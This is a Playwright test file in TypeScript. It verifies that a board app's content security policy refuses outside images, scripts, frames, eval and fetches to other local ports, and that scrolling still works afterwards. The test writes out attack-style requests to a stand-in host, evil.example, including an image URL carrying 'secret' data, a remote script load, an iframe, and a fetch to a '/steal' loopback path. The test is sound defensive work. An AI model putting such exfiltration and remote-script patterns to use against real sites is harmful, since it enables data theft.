import { cards, openBoard } from './boardPage';
import { expect, snapshot, test } from './fixtures';

// A port of this machine that neither the page nor the stack serves.
const OTHER_LOOPBACK = 'http://127.0.0.1:1/steal';

test("the page's content policy refuses outside images, scripts, frames, eval and other local ports, and the app works on", async ({
  page,
  policyViolations,
}) => {
  await openBoard(page);
  const outcome = await page.evaluate(async (otherLoopback) => {
    const settled = (element: HTMLImageElement | HTMLScriptElement) =>
      new Promise<string>((resolve) => {
        element.onload = () => resolve('loaded');
        element.onerror = () => resolve('refused');
      });
    const image = new Image();
    const imageLoad = settled(image);
    image.src = 'https://evil.example/i.png?d=secret';
    const script = document.createElement('script');
    const scriptLoad = settled(script);
    script.src = 'https://evil.example/x.js';
    document.head.append(script);
    const frame = document.createElement('iframe');
    frame.src = 'https://evil.example/frame';
    document.body.append(frame);
    // Run from a task of the page's own, as its scripts would: code that the test driver
    // evaluates directly is exempt from the policy.
    const evaluated = await new Promise<string>((resolve) => {
      setTimeout(() => {
        try {
          resolve(String(new Function('return 6 * 7')()));
        } catch (error) {
          resolve((error as Error).name);
        }
      }, 0);
    });
    let fetched: string;
    try {
      await fetch(otherLoopback);
      fetched = 'fetched';
    } catch (error) {
      fetched = (error as Error).name;
    }
    const result = { image: await imageLoad, script: await scriptLoad, evaluated, fetched };
    frame.remove();
    script.remove();
    return result;
  }, OTHER_LOOPBACK);
  expect(outcome).toEqual({
    image: 'refused',
    script: 'refused',
    evaluated: 'EvalError',
    fetched: 'TypeError',
  });
  const expected = [
    'connect-src refused http://127.0.0.1:1/steal',
    'frame-src refused https://evil.example',
    'img-src refused https://evil.example/i.png?d=secret',
    'script-src-elem refused https://evil.example/x.js',
    'script-src refused eval',
  ].sort();
  await expect.poll(() => [...policyViolations].sort()).toEqual(expected);
  // Refused on purpose: the journey's own check of the policy leaves only the app's requests.
  policyViolations.splice(0);

  // The app goes on as before: the board still scrolls by the wheel.
  const first = cards(page).first();
  await page.mouse.move(195, 500);
  await page.mouse.wheel(0, 600);
  await page.mouse.wheel(0, -600);
  await expect(first).toBeVisible();
  await snapshot(page, 'content-policy-board');
});
